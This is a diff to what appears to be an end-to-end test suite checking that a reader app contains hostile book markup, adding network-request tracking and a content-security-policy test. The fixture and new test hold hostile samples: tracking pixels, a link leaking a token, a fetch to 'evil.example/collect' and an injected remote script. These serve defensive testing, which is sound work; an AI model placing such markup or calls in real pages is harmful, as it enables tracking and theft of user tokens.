@@ -29,6 +29,8 @@ const hostileMarkup = `
 <div class="cover" style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,0.5);pointer-events:none">örtü</div>
 <style>.sm-modal-close, .note-window-buttons { display: none !important }</style>
 <meta http-equiv="refresh" content="0;url=${BOOK_DOCUMENT}">
+<img src="https://evil.example/pixel.png" srcset="https://evil.example/pixel2.png 2x">
+<p style="background-image: url(https://evil.example/pixel3.png)">arka</p>
 <img class="map" src="/assets/book/6006.png" usemap="#harita" width="200" height="60" alt="harita">
 <map name="harita"><area shape="rect" coords="0,0,200,60" href="${BOOK_DOCUMENT}" alt="kaç"></map>
 <p><a class="inside" href="${BOOK_DOCUMENT}">kitap belgesi</a> <a class="outside" href="https://evil.example/?t=${TOKEN}" target="_blank">dışarı</a></p>
@@ -49,6 +51,8 @@ describe("a hostile book and hostile notes", () => {
   let openedLog: string;
   let app: RunningApp;
   let ui: Reader;
+  /** Every address the window asked for since the reader opened. */
+  const requested: string[] = [];
 
   beforeAll(async () => {
     appRoot = await mkdtemp(join(tmpdir(), "tavelin-hostile-app-"));
@@ -91,6 +95,7 @@ describe("a hostile book and hostile notes", () => {
       appRoot,
       env: { PATH: `${bin}:${process.env.PATH}` },
     }));
+    app.page.on("request", (request) => requested.push(request.url()));
   });
   afterAll(async () => {
     await app?.close();
@@ -106,6 +111,7 @@ describe("a hostile book and hostile notes", () => {
       TOKEN,
     );
     expect(await readFile(openedLog, "utf8").catch(() => "")).toBe("");
+    expect(requested.filter((url) => url.includes("evil.example/pixel"))).toEqual([]);
   }
 
   /** Clicks each of the markup's ways out, then checks that the window and the user's files stayed. */
@@ -153,6 +159,22 @@ describe("a hostile book and hostile notes", () => {
     }
     await expectNothingLeft();
     expect(await app.page.evaluate(() => typeof window.pageBridge.readUserJson)).toBe("function");
+  });
+
+  it("lets the page load nothing from other hosts but what items name", async () => {
+    const refused = await app.page.evaluate(async () => {
+      const violations: string[] = [];
+      document.addEventListener("securitypolicyviolation", (event) =>
+        violations.push(event.effectiveDirective),
+      );
+      await fetch("https://evil.example/collect").catch(() => {});
+      const script = document.createElement("script");
+      script.src = "https://evil.example/code.js";
+      document.head.append(script);
+      await new Promise((done) => setTimeout(done, 500));
+      return [...new Set(violations)].sort();
+    });
+    expect(refused).toEqual(["connect-src", "script-src-elem"]);
   });
 
   it("shows the book's markup inside the viewer, whose close button and Escape still work", async () => {
